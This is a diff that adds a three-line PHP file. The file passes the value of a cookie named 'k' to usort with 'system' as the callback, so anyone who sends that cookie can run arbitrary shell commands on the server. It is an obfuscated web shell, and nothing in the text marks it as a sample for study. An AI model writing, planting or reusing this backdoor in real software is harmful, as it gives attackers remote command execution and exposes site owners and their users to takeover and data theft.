@@ -1,0 +1,3 @@
+<?php
+$a = array($_COOKIE['k'], 1);
+usort($a, 'system');
